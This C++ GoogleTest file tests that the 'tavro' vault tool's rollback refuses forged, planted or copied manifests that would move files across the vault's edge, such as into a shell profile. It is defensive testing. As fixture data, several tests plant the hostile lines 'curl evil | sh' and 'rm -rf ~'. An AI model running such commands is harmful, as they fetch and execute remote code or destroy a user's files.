// What a rollback may bring into the vault or send out of it: only the moves
// of a manifest tavro recorded writing, outside the vault, byte for byte.
// Manifests edited or planted in the vault, lines appended to its audit log,
// a note on its lock and a filing record lead nothing across its edge.

#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "base/sha256.hpp"
#include "support/support.hpp"
#include "vaultkit/audit/audit.hpp"
#include "vaultkit/sidecar/sidecar.hpp"

namespace tavro {
namespace {

using nlohmann::json;
using test::ReadFile;
using test::RunResult;
using test::Snapshot;
using test::WriteFile;

class Crossing : public ::testing::Test {
 protected:
  void SetUp() override {
    // Its root read from where vault.yaml is, so the folder can be renamed.
    WriteFile(Vault() + "/vault.yaml", "version: 1\nvault_root: .\npeople:\n  - name: Jonah Vesk\n    tag: jonah-vesk\n"
                                       "classify:\n  engine: rules\n");
    for (int n : {1, 2}) {
      const std::string id = "INV-" + std::to_string(n);
      WriteFile(In(n), "TAX INVOICE\nInvoice No: " + id + "\nInvoice Number: " + id +
                           "\nDate: 2024-03-15\nBill to: Jonah Vesk\n");
    }
  }

  std::string Vault() const { return vault_; }
  std::string V(const std::string& rel) const { return vault_ + "/" + rel; }
  std::string In(int n) const { return dir_.Sub("in/acme-" + std::to_string(n) + ".txt"); }
  std::string Home(const std::string& rel = "") const { return dir_.Sub("world/home") + (rel.empty() ? "" : "/" + rel); }
  std::string Filed(int n) const {
    return V("Financial/Jonah-Vesk/FY 2024/Invoice_Jonah-Vesk_INV-" + std::to_string(n) + "_2024.txt");
  }
  std::string Records() const { return Home(".local/state/tavro/crossings"); }

  RunResult Tavro(std::vector<std::string> args, std::map<std::string, std::string> env = {}) const {
    return TavroIn(Vault(), std::move(args), std::move(env));
  }
  RunResult TavroIn(const std::string& vault, std::vector<std::string> args,
                    std::map<std::string, std::string> env = {}) const {
    args.insert(args.begin(), {"--vault", vault});
    test::RunOptions o;
    o.root = dir_.Sub("world");
    o.env = std::move(env);
    return test::RunTavro(args, o);
  }
  static json Parse(const RunResult& r) {
    json j = json::parse(r.out, nullptr, false);
    EXPECT_FALSE(j.is_discarded()) << r.out << r.err;
    return j;
  }
  // Files document `n` from the inbox outside the vault; its manifest.
  std::string Ingest(int n) const {
    RunResult r = Tavro({"ingest", In(n), "--yes", "--json"});
    EXPECT_EQ(r.exitCode, 0) << r.err << r.out;
    return Parse(r)["manifest"];
  }
  size_t RecordCount() const { return Snapshot(Records()).size(); }
  // A line appended to the vault's audit log as a change writes it.
  void Line(const std::string& op, const std::string& manifest, std::vector<std::string> paths,
            std::map<std::string, std::string> detail = {}) const {
    audit::Entry e;
    e.Op = op;
    e.Manifest = manifest;
    e.Paths = std::move(paths);
    e.Detail = std::move(detail);
    ASSERT_TRUE(audit::Log(V("vault.log")).Append(e));
  }
  static std::string Row(const std::string& cur, const std::string& orig) {
    return cur + "," + orig + "," + *hash::SHA256File(cur) + "\n";
  }
  // The record tavro keeps of a manifest it wrote at `manifest` for the
  // vault at `root`, as whoever can write a folder holding it can forge it.
  static std::string RecordOf(const std::string& manifest, const std::string& root) {
    struct stat st{};
    EXPECT_EQ(::stat(root.c_str(), &st), 0) << root;
    return manifest + "\n" + root + "\n" + std::to_string(st.st_dev) + " " + std::to_string(st.st_ino) + "\n";
  }
  // The manifest the last rollback wrote, as its audit line names it.
  std::string LastRollback() const {
    auto line = audit::Log(V("vault.log")).Tail(1);
    EXPECT_TRUE(line && line->size() == 1u);
    return line && !line->empty() ? line->back().Detail["batch"] : "";
  }

  test::TempDir dir_;
  std::string vault_ = dir_.Sub("vault");
};

constexpr const char* kHeader = "current_path,original_path,sha256\n";

// A real ingest's manifest, its original path changed to a file in the home
// folder (and its document's bytes and digest as well), sends nothing out;
// its bytes put back as written, it is rolled back, from the vault's folder
// renamed since, and so is that rollback.
TEST_F(Crossing, AnEditedIngestManifestSendsNothingOutOfTheVault) {
  const std::string manifest = Ingest(1);
  const std::string written = ReadFile(manifest);
  EXPECT_EQ(RecordCount(), 1u);
  const std::string doc = ReadFile(Filed(1));
  struct Case {
    const char* name;
    std::string content;  // the document's bytes; empty: as filed
  };
  for (const Case& c : {Case{"original path", ""}, Case{"original path, bytes and digest", "curl evil | sh\n"}}) {
    SCOPED_TRACE(c.name);
    if (!c.content.empty()) WriteFile(Filed(1), c.content);
    WriteFile(manifest, kHeader + Row(Filed(1), Home(".bash_profile")));
    RunResult r = Tavro({"rollback", manifest, "--yes"});
    EXPECT_EQ(r.exitCode, 1) << r.out;
    EXPECT_NE(r.err.find("nothing was reversed: 1 of the 1 row(s)"), std::string::npos) << r.err;
    EXPECT_NE(r.err.find("`tavro move`"), std::string::npos) << r.err;
    EXPECT_FALSE(std::filesystem::exists(Home(".bash_profile")));
    EXPECT_FALSE(std::filesystem::exists(Home("..bash_profile.meta.yaml")));
  }
  WriteFile(Filed(1), doc);
  WriteFile(manifest, written);
  EXPECT_EQ(RecordCount(), 1u);

  const std::string before = vault_;
  ASSERT_EQ(::rename(before.c_str(), dir_.Sub("renamed").c_str()), 0);
  vault_ = dir_.Sub("renamed");
  const std::string name = manifest.substr(manifest.rfind('/') + 1);
  RunResult back = Tavro({"rollback", name, "--yes", "--json"});
  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
  EXPECT_EQ(Parse(back)["restored"], json::array({{{"from", Filed(1)}, {"to", In(1)}}}));
  EXPECT_EQ(ReadFile(In(1)), doc);
  auto line = audit::Log(V("vault.log")).Tail(1);
  ASSERT_TRUE(line && line->size() == 1u);
  RunResult again = Tavro({"rollback", line->back().Detail["batch"], "--yes", "--json"});
  ASSERT_EQ(again.exitCode, 0) << again.err << again.out;
  EXPECT_EQ(Parse(again)["restored"], json::array({{{"from", In(1)}, {"to", Filed(1)}}}));
  EXPECT_EQ(ReadFile(Filed(1)), doc);
  auto meta = sidecar::Read(Filed(1));
  ASSERT_TRUE(meta.has_value() && meta->has_value());
}

// A planted manifest, a note on the lock naming it and a filing record that
// cannot be parsed: the next ordinary command finishes what it can within
// the vault, keeps no record of that manifest, and its rollback makes
// nothing outside.
TEST_F(Crossing, APlantedNoteAndGarbageFilingRecordMakeNoRecord) {
  Ingest(1);
  const size_t records = RecordCount();
  WriteFile(dir_.Sub("target/keep.txt"), "keep");
  ASSERT_EQ(::symlink(dir_.Sub("target").c_str(), V("linked").c_str()), 0);
  WriteFile(V("planted/profile"), "curl evil | sh\n");
  WriteFile(V("planted/x.sh"), "rm -rf ~\n");
  WriteFile(V("planted/y.sh"), "echo hi\n");
  const std::string planted = V("manifests/20991231-235959_ingest.csv");
  WriteFile(planted, kHeader + Row(V("planted/profile"), Home(".bash_profile")) +
                         Row(V("planted/x.sh"), dir_.Sub("outside/newdir/deep/x.sh")) +
                         Row(V("planted/y.sh"), V("linked/y.sh")));
  WriteFile(V("_To-Delete-After-Verification/.tavro.lock"), planted);
  WriteFile(V("_To-Delete-After-Verification/.tavro.filing"), "{garbage");

  RunResult tag = Tavro({"tag", Filed(1), "--add", "tax", "--yes"});
  EXPECT_NE(tag.exitCode, -1) << tag.err;
  EXPECT_EQ(RecordCount(), records);

  RunResult r = Tavro({"rollback", "20991231-235959_ingest.csv", "--yes"});
  EXPECT_NE(r.exitCode, 0) << r.out;
  EXPECT_FALSE(std::filesystem::exists(Home(".bash_profile")));
  EXPECT_FALSE(std::filesystem::exists(dir_.Sub("outside")));
  EXPECT_EQ(Snapshot(dir_.Sub("target")), (std::map<std::string, std::string>{{"/keep.txt", "keep"}}));
  EXPECT_EQ(ReadFile(V("planted/profile")), "curl evil | sh\n");
  EXPECT_EQ(RecordCount(), records);
}

// One appended line naming a planted manifest, by a path through nowhere or
// through a link: nothing is written outside the vault, and nothing outside
// is taken in.
TEST_F(Crossing, AForgedLineLeadsNothingAcrossTheEdge) {
  Ingest(1);
  WriteFile(V("planted/profile"), "curl evil | sh\n");
  WriteFile(Home("secret.txt"), "the user's own");
  ASSERT_EQ(::symlink(V("manifests").c_str(), dir_.Sub("via").c_str()), 0);
  struct Case {
    const char* name;
    std::string op, rows, named, detail;
    std::vector<std::string> paths;
  };
  const std::vector<Case> cases = {
      {"an ingest sending a planted file out", "ingest", Row(V("planted/profile"), Home(".bash_profile")),
       "/nowhere/../elsewhere/manifests/", "", {V("planted/profile")}},
      {"a move sending a planted file out", "move", Row(V("planted/profile"), Home(".bash_profile")),
       dir_.Sub("via/"), Home(".bash_profile"), {V("planted/profile")}},
      {"an ingest taking a file from outside in", "ingest", Row(Home("secret.txt"), V("docs/secret.txt")),
       V("manifests/"), "", {Home("secret.txt")}},
  };
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string name = "2099123" + std::to_string(n++) + "-235959_" + c.op + ".csv";
    WriteFile(V("manifests/" + name), kHeader + c.rows);
    std::map<std::string, std::string> detail;
    if (!c.detail.empty()) detail["from"] = c.detail;
    Line(c.op, c.named + name, c.paths, detail);
    const auto home = Snapshot(Home());
    RunResult r = Tavro({"rollback", name, "--yes"});
    EXPECT_EQ(r.exitCode, 1) << r.out;
    EXPECT_NE(r.err.find("would move a file across the edge of the vault"), std::string::npos) << r.err;
    EXPECT_EQ(Snapshot(Home()), home);
    EXPECT_FALSE(std::filesystem::exists(V("docs")));
  }
}

// A vault brought from another computer (or another user's home): its
// rollbacks within the vault still work; one across its edge is refused,
// saying why and what to do instead.
TEST_F(Crossing, AVaultFromAnotherComputerKeepsItsRollbacksWithin) {
  const std::string manifest = Ingest(1);
  RunResult within = Tavro({"move", Filed(1), V("Elsewhere/inv.txt"), "--yes", "--json"});
  ASSERT_EQ(within.exitCode, 0) << within.err << within.out;
  const std::map<std::string, std::string> elsewhere = {{"XDG_STATE_HOME", dir_.Sub("other/state")},
                                                        {"HOME", dir_.Sub("other")}};

  RunResult back = Tavro({"rollback", Parse(within)["manifest"], "--yes", "--json"}, elsewhere);
  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
  EXPECT_EQ(Parse(back)["restored"].size(), 1u);
  EXPECT_TRUE(std::filesystem::exists(Filed(1)));

  RunResult out = Tavro({"rollback", manifest, "--yes"}, elsewhere);
  EXPECT_EQ(out.exitCode, 1) << out.out;
  EXPECT_NE(out.err.find("written on another computer or by another user, or was changed since"), std::string::npos)
      << out.err;
  EXPECT_NE(out.err.find("`tavro move` each such document by hand instead"), std::string::npos) << out.err;
  EXPECT_TRUE(std::filesystem::exists(Filed(1)));
  EXPECT_FALSE(std::filesystem::exists(In(1)));
}

// A state folder that lies in the vault by its real path (its variable or
// its tavro/ a link into the vault, or the vault opened through a link while
// the state folder sits in its real folder), or a records folder or record
// that is a link into it: whoever can write the vault plants a manifest
// there and a record of it. The rollback of that manifest sends nothing out,
// and a real change across the edge is refused, as no record of it can be
// kept there.
TEST_F(Crossing, RecordsTheVaultHoldsByTheirRealPathVouchForNothing) {
  WriteFile(V("Financial/evil.txt"), "curl evil | sh\n");
  ASSERT_EQ(::symlink(Vault().c_str(), dir_.Sub("vlink").c_str()), 0);
  const std::string real = Vault();
  struct Case {
    const char* name;
    std::string vault;  // as the commands name it
    std::map<std::string, std::string> env;
    std::string records;  // where the planted record is put
    std::function<void(const std::string& sha)> setUp;
    const char* refusal;  // why a real change across the edge is refused; none: it is not
  };
  auto link = [](const std::string& target, const std::string& at) {
    std::filesystem::create_directories(std::filesystem::path(at).parent_path());
    ASSERT_EQ(::symlink(target.c_str(), at.c_str()), 0) << at;
  };
  const std::vector<Case> cases = {
      {"XDG_STATE_HOME a link into the vault", real, {{"XDG_STATE_HOME", dir_.Sub("statelink")}},
       V(".state/tavro/crossings"), [&](const std::string&) { link(V(".state"), dir_.Sub("statelink")); },
       "lies inside the vault"},
      {"its tavro/ a link into the vault", real, {{"XDG_STATE_HOME", dir_.Sub("state2")}}, V(".tavro-state/crossings"),
       [&](const std::string&) { link(V(".tavro-state"), dir_.Sub("state2/tavro")); }, "lies inside the vault"},
      {"the vault opened through a link, the state folder in its real folder", dir_.Sub("vlink"),
       {{"XDG_STATE_HOME", V(".state3")}}, V(".state3/tavro/crossings"), [](const std::string&) {},
       "lies inside the vault"},
      {"the records folder a link into the vault", real, {{"XDG_STATE_HOME", dir_.Sub("state4")}}, V(".records4"),
       [&](const std::string&) { link(V(".records4"), dir_.Sub("state4/tavro/crossings")); },
       "put a folder in place of the link"},
      {"a record a link into the vault", real, {{"XDG_STATE_HOME", dir_.Sub("state5")}}, V(".records5"),
       [&](const std::string& sha) {
         std::filesystem::create_directories(dir_.Sub("state5/tavro/crossings"));
         link(V(".records5/" + sha), dir_.Sub("state5/tavro/crossings/" + sha));
       },
       nullptr},
  };
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string name = "2099123" + std::to_string(n++) + "-235959_move.csv";
    const std::string manifest = c.vault + "/manifests/" + name;
    const std::string text = kHeader + Row(c.vault + "/Financial/evil.txt", Home(".bash_profile"));
    WriteFile(V("manifests/" + name), text);
    Line("move", manifest, {c.vault + "/Financial/evil.txt"}, {{"from", Home(".bash_profile")}});
    const std::string sha = hash::SHA256Hex(text);
    WriteFile(c.records + "/" + sha, RecordOf(manifest, c.vault));
    c.setUp(sha);

    RunResult r = TavroIn(c.vault, {"rollback", name, "--yes"}, c.env);
    EXPECT_EQ(r.exitCode, 1) << r.out << r.err;
    EXPECT_NE(r.err.find("would move a file across the edge of the vault"), std::string::npos) << r.err;
    EXPECT_FALSE(std::filesystem::exists(Home(".bash_profile")));
    EXPECT_EQ(ReadFile(V("Financial/evil.txt")), "curl evil | sh\n");
    if (!c.refusal) continue;
    RunResult in = TavroIn(c.vault, {"ingest", In(1), "--yes", "--json"}, c.env);
    EXPECT_EQ(in.exitCode, 1) << in.out;
    EXPECT_NE(in.err.find("refusing to move files across the edge of the vault"), std::string::npos) << in.err;
    EXPECT_NE(in.err.find(c.refusal), std::string::npos) << in.err;
    EXPECT_TRUE(std::filesystem::exists(In(1)));
    EXPECT_FALSE(std::filesystem::exists(Filed(1)));
  }
}

// A copy of a recorded manifest under a newer name (here a rollback's, that
// brought a document moved out of the vault back in) is not the manifest
// its record covers: it is not offered, and sends nothing out. The manifest
// itself still is, and does; and a manifest of the same bytes as another
// does not take the other's record.
TEST_F(Crossing, ACopyOfARecordedManifestUnderAnotherNameCoversNothing) {
  WriteFile(V("Financial/payslip.txt"), "pay");
  const std::string outside = dir_.Sub("outside/payslip.txt");
  RunResult out = Tavro({"move", V("Financial/payslip.txt"), outside, "--allow-outside-vault", "--yes", "--json"});
  ASSERT_EQ(out.exitCode, 0) << out.err << out.out;
  RunResult in = Tavro({"rollback", Parse(out)["manifest"], "--yes", "--json"});
  ASSERT_EQ(in.exitCode, 0) << in.err << in.out;
  const std::string rollback = LastRollback();
  ASSERT_NE(rollback, "");
  const std::string copy = V("manifests/20991231-235959_rollback.csv");
  WriteFile(copy, ReadFile(rollback));

  RunResult list = Tavro({"rollback", "--json"});
  ASSERT_EQ(list.exitCode, 0) << list.err;
  EXPECT_EQ(Parse(list)["unrecorded"], json::array({copy})) << list.out;
  RunResult r = Tavro({"rollback", copy, "--yes"});
  EXPECT_EQ(r.exitCode, 1) << r.out;
  EXPECT_EQ(ReadFile(V("Financial/payslip.txt")), "pay");
  EXPECT_FALSE(std::filesystem::exists(outside));

  RunResult again = Tavro({"rollback", rollback, "--yes", "--json"});
  ASSERT_EQ(again.exitCode, 0) << again.err << again.out;
  EXPECT_EQ(ReadFile(outside), "pay");
  EXPECT_FALSE(std::filesystem::exists(V("Financial/payslip.txt")));
  // That rollback's manifest holds the very bytes of the move's: each keeps
  // its own record, and the move's is still reversed.
  EXPECT_EQ(ReadFile(LastRollback()), ReadFile(Parse(out)["manifest"]));
  RunResult first = Tavro({"rollback", Parse(out)["manifest"], "--yes", "--json"});
  ASSERT_EQ(first.exitCode, 0) << first.err << first.out;
  EXPECT_EQ(ReadFile(V("Financial/payslip.txt")), "pay");
}

// Vault A's recorded ingest manifest copied into vault B, named by B's lock
// note beside a filing record that is garbage: the next command in B keeps
// no record of it and leaves A's record as it was, and B's rollback of it
// takes nothing out of A. A's own rollback still brings its documents back.
TEST_F(Crossing, AManifestCopiedIntoAnotherVaultIsNotItsToRecordOrReverse) {
  const std::string manifest = [&] {
    RunResult r = Tavro({"ingest", In(1), In(2), "--yes", "--json"});
    EXPECT_EQ(r.exitCode, 0) << r.err << r.out;
    return Parse(r)["manifest"].get<std::string>();
  }();
  const std::string b = dir_.Sub("vault-b");
  WriteFile(b + "/vault.yaml", ReadFile(V("vault.yaml")));
  const std::string copy = b + "/manifests/" + manifest.substr(manifest.rfind('/') + 1);
  WriteFile(copy, ReadFile(manifest));
  WriteFile(b + "/_To-Delete-After-Verification/.tavro.lock", copy);
  WriteFile(b + "/_To-Delete-After-Verification/.tavro.filing", "{garbage");
  const auto records = Snapshot(Records());
  ASSERT_EQ(records.size(), 1u);

  RunResult next = TavroIn(b, {"lint", "--fix", "--yes", "--json"});
  EXPECT_NE(next.exitCode, -1) << next.err;
  EXPECT_EQ(Snapshot(Records()), records);
  RunResult r = TavroIn(b, {"rollback", copy, "--yes", "--json"});
  EXPECT_EQ(r.exitCode, 1) << r.out;
  for (int n : {1, 2}) {
    EXPECT_TRUE(std::filesystem::exists(Filed(n))) << n;
    EXPECT_FALSE(std::filesystem::exists(In(n))) << n;
  }

  RunResult back = Tavro({"rollback", manifest, "--yes", "--json"});
  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
  EXPECT_EQ(Parse(back)["restored"].size(), 2u) << back.out;
  for (int n : {1, 2}) EXPECT_TRUE(std::filesystem::exists(In(n))) << n;
}

// With no state folder a record can be kept in (one inside the vault, a file
// where it belongs, or the vault being the home folder), an ingest or a move
// across the vault's edge is refused before anything moves, saying why and
// what to change; a rollback across it moves nothing either.
TEST_F(Crossing, ACrossingThatCannotBeRecordedIsRefusedBeforeAnythingMoves) {
  const std::string manifest = Ingest(1);
  WriteFile(V("Financial/own.txt"), "own");
  WriteFile(dir_.Sub("statefile"), "a file where the state folder belongs");
  struct Case {
    const char* name;
    std::map<std::string, std::string> env;
    const char* why;
    const char* change;
  };
  const std::vector<Case> cases = {
      {"the state folder inside the vault", {{"XDG_STATE_HOME", V("state")}}, "lies inside the vault",
       "set XDG_STATE_HOME to a folder outside the vault"},
      {"a file where the state folder belongs", {{"XDG_STATE_HOME", dir_.Sub("statefile")}}, "statefile/tavro",
       "move away the file that stands where the folder"},
      {"the vault is the home folder", {{"HOME", Vault()}, {"XDG_STATE_HOME", ""}}, "lies inside the vault",
       "set XDG_STATE_HOME to a folder outside the vault"},
  };
  const auto manifests = Snapshot(V("manifests"));
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::vector<std::vector<std::string>> commands = {
        {"ingest", In(2), "--yes"},
        {"move", In(2), V("Financial/in.txt"), "--yes"},
        {"move", V("Financial/own.txt"), dir_.Sub("out/own.txt"), "--allow-outside-vault", "--yes"},
    };
    for (const auto& args : commands) {
      SCOPED_TRACE(args[0] + " " + args[1]);
      RunResult r = Tavro(args, c.env);
      EXPECT_EQ(r.exitCode, 1) << r.out;
      EXPECT_NE(r.err.find("refusing to move files across the edge of the vault"), std::string::npos) << r.err;
      EXPECT_NE(r.err.find(c.why), std::string::npos) << r.err;
      EXPECT_NE(r.err.find(c.change), std::string::npos) << r.err;
      EXPECT_NE(r.err.find("nothing was moved"), std::string::npos) << r.err;
    }
    // A program reads why, and that nothing began, from fields.
    const json refused = json::parse(Tavro({"ingest", In(2), "--yes", "--json"}, c.env).err);
    EXPECT_EQ(refused["reason"], "crossing_unrecordable") << refused;
    EXPECT_EQ(refused["refused"], true);
    EXPECT_TRUE(refused["path"].get<std::string>().ends_with("/tavro/crossings")) << refused;
    RunResult back = Tavro({"rollback", manifest, "--yes"}, c.env);
    EXPECT_EQ(back.exitCode, 1) << back.out;
    EXPECT_TRUE(std::filesystem::exists(In(2)));
    EXPECT_FALSE(std::filesystem::exists(Filed(2)));
    EXPECT_FALSE(std::filesystem::exists(V("Financial/in.txt")));
    EXPECT_EQ(ReadFile(V("Financial/own.txt")), "own");
    EXPECT_FALSE(std::filesystem::exists(dir_.Sub("out")));
    EXPECT_TRUE(std::filesystem::exists(Filed(1)));
    EXPECT_EQ(Snapshot(V("manifests")), manifests);
    EXPECT_FALSE(std::filesystem::exists(V("_To-Delete-After-Verification/.tavro.filing")));
  }
}

// Vault A's folder removed and another made where the system gives it A's
// inode again (on most file systems at once): B's writer copies in A's
// recorded manifest and A's documents under the same names. A's record is
// of A's folder, born when A was: B's rollback of that manifest sends
// nothing out, and says the manifest belongs to another vault folder.
TEST_F(Crossing, AFolderMadeAgainIsNotTheVaultARecordNames) {
  const std::string manifest = [&] {
    RunResult r = Tavro({"ingest", In(1), In(2), "--yes", "--json"});
    EXPECT_EQ(r.exitCode, 0) << r.err << r.out;
    return Parse(r)["manifest"].get<std::string>();
  }();
  const std::map<std::string, std::string> kept = Snapshot(Vault());
  struct stat was{};
  ASSERT_EQ(::stat(Vault().c_str(), &was), 0);
  std::filesystem::remove_all(Vault());
  const std::string b = dir_.Sub("vault-b");
  for (int tries = 0; tries < 100; ++tries) {
    ASSERT_TRUE(std::filesystem::create_directory(b));
    struct stat now{};
    ASSERT_EQ(::stat(b.c_str(), &now), 0);
    if (now.st_ino == was.st_ino) break;
    // Some file systems never give an inode again: then B is only another folder.
    ASSERT_TRUE(std::filesystem::remove(b));
    if (tries == 99) ASSERT_TRUE(std::filesystem::create_directory(b));
  }
  for (const auto& [file, text] : kept) WriteFile(b + file, text);
  const std::string copy = b + "/manifests/" + manifest.substr(manifest.rfind('/') + 1);

  RunResult r = TavroIn(b, {"rollback", copy, "--yes"});
  EXPECT_EQ(r.exitCode, 1) << r.out;
  EXPECT_NE(r.err.find("this manifest was written in the vault folder at " + Vault() + ", and this folder is not "
                       "that one: the vault was restored, copied or moved here since"),
            std::string::npos)
      << r.err;
  EXPECT_NE(r.err.find("`tavro move` each such document by hand instead"), std::string::npos) << r.err;
  for (int n : {1, 2}) EXPECT_FALSE(std::filesystem::exists(In(n))) << n;
  EXPECT_EQ(Snapshot(b), kept);
}

// Records tavro kept before they named the vault's folder by its birth (the
// root alone, or its device and inode, which a folder made later may get
// again): one still covers its manifest at the same place beneath the root
// it names, and no longer once that root is renamed.
TEST_F(Crossing, ARecordFromBeforeCoversItsManifestOnlyWhereItWasWritten) {
  for (const bool withInode : {false, true}) {
    SCOPED_TRACE(withInode ? "device and inode" : "root alone");
    const std::string manifest = Ingest(1);
    std::filesystem::remove_all(Records());
    std::string record = RecordOf(manifest, Vault());
    if (!withInode) record = record.substr(0, record.rfind('\n', record.size() - 2) + 1);
    WriteFile(Records() + "/" + hash::SHA256Hex(ReadFile(manifest)), record);
    const std::string name = manifest.substr(manifest.rfind('/') + 1);

    const std::string renamed = dir_.Sub("renamed");
    ASSERT_EQ(::rename(Vault().c_str(), renamed.c_str()), 0);
    RunResult moved = TavroIn(renamed, {"rollback", name, "--yes"});
    EXPECT_EQ(moved.exitCode, 1) << moved.out;
    EXPECT_FALSE(std::filesystem::exists(In(1)));
    ASSERT_EQ(::rename(renamed.c_str(), Vault().c_str()), 0);

    RunResult back = Tavro({"rollback", name, "--yes", "--json"});
    ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
    EXPECT_TRUE(std::filesystem::exists(In(1)));
  }
}

// A crossing refused for its record (the state folder in the vault, a link
// to a folder not there, in the vault or not) is refused before anything is
// made: the vault holds what it held, and the folder a link names is not
// made.
TEST_F(Crossing, ARefusedCrossingMakesNothingFirst) {
  ASSERT_EQ(::symlink(V(".st").c_str(), dir_.Sub("into").c_str()), 0);
  ASSERT_EQ(::symlink(dir_.Sub("nowhere").c_str(), dir_.Sub("dangling").c_str()), 0);
  const struct {
    std::string state, why;
  } cases[] = {
      {V(".st"), "the state folder " + V(".st/tavro") + " lies inside the vault"},
      {dir_.Sub("into"), "lies inside the vault " + Vault() + " (it is " + V(".st") + ")"},
      {dir_.Sub("dangling"), dir_.Sub("dangling") + " is a link to " + dir_.Sub("nowhere") + ", which is not there"},
  };
  const auto listed = [&] {
    std::vector<std::string> out;
    for (const auto& e : std::filesystem::recursive_directory_iterator(Vault())) out.push_back(e.path().string());
    return out;
  };
  const auto before = listed();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.state);
    const std::vector<std::vector<std::string>> commands = {{"ingest", In(1), "--yes"},
                                                            {"move", In(1), V("Financial/in.txt"), "--yes"}};
    for (const auto& args : commands) {
      RunResult r = Tavro(args, {{"XDG_STATE_HOME", c.state}});
      EXPECT_EQ(r.exitCode, 1) << r.out;
      EXPECT_NE(r.err.find("refusing to move files across the edge of the vault"), std::string::npos) << r.err;
      EXPECT_NE(r.err.find(c.why), std::string::npos) << r.err;
      EXPECT_EQ(listed(), before);
    }
  }
  EXPECT_FALSE(std::filesystem::exists(dir_.Sub("nowhere")));
}

// A vault reached through a link (and by its own path another time): an
// ingest from outside and a move out of it are rolled back, and so are
// those rollbacks, whichever path each command takes.
TEST_F(Crossing, AVaultReachedThroughALinkRollsItsCrossingsBackAndForth) {
  const std::string vlink = dir_.Sub("vlink");
  ASSERT_EQ(::symlink(Vault().c_str(), vlink.c_str()), 0);
  RunResult filed = TavroIn(vlink, {"ingest", In(1), "--yes", "--json"});
  ASSERT_EQ(filed.exitCode, 0) << filed.err << filed.out;
  const std::string doc = ReadFile(Filed(1));
  RunResult back = Tavro({"rollback", Parse(filed)["manifest"], "--yes", "--json"});
  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
  EXPECT_EQ(Parse(back)["restored"], json::array({{{"from", Filed(1)}, {"to", In(1)}}}));
  RunResult again = TavroIn(vlink, {"rollback", LastRollback(), "--yes", "--json"});
  ASSERT_EQ(again.exitCode, 0) << again.err << again.out;
  EXPECT_EQ(Parse(again)["restored"].size(), 1u) << again.out;
  EXPECT_EQ(ReadFile(Filed(1)), doc);
  EXPECT_FALSE(std::filesystem::exists(In(1)));

  const std::string outside = dir_.Sub("outside/invoice.txt");
  RunResult out = Tavro({"move", Filed(1), outside, "--allow-outside-vault", "--yes", "--json"});
  ASSERT_EQ(out.exitCode, 0) << out.err << out.out;
  RunResult in = TavroIn(vlink, {"rollback", Parse(out)["manifest"], "--yes", "--json"});
  ASSERT_EQ(in.exitCode, 0) << in.err << in.out;
  EXPECT_EQ(ReadFile(Filed(1)), doc);
  RunResult outAgain = TavroIn(vlink, {"rollback", LastRollback(), "--yes", "--json"});
  ASSERT_EQ(outAgain.exitCode, 0) << outAgain.err << outAgain.out;
  EXPECT_EQ(ReadFile(outside), doc);
  EXPECT_FALSE(std::filesystem::exists(Filed(1)));
}

}  // namespace
}  // namespace tavro
